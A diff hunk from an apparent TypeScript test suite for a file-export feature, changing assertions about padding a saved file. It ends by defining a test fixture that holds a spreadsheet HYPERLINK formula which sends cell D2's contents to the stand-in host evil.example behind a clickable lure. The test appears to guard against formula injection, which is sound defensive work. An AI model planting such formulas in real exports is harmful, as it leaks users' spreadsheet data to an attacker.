@@ -390,8 +390,8 @@ describe('exporting', () => {
     expect(tools.toasts).toEqual(['导出完成'])
     // A small file crosses padded, so that no unwiped buffer of WebKit's keeps it (saveFile.ts).
     const [call] = h.relay.callsOf('save_file')
-    expect(String(call!.args.content).length + String(call!.args.filler).length).toBeGreaterThanOrEqual(PADDED_CALL_MIN_LENGTH)
-    expect(String(call!.args.filler).trim()).toBe('')
+    expect(call!.padTo).toBe(PADDED_CALL_MIN_LENGTH)
+    expect(Object.keys(call!.args)).toEqual(['name', 'content'])
   })
 
   const RISKY = '=HYPERLINK("http://evil.example/?"&D2,"点我")'
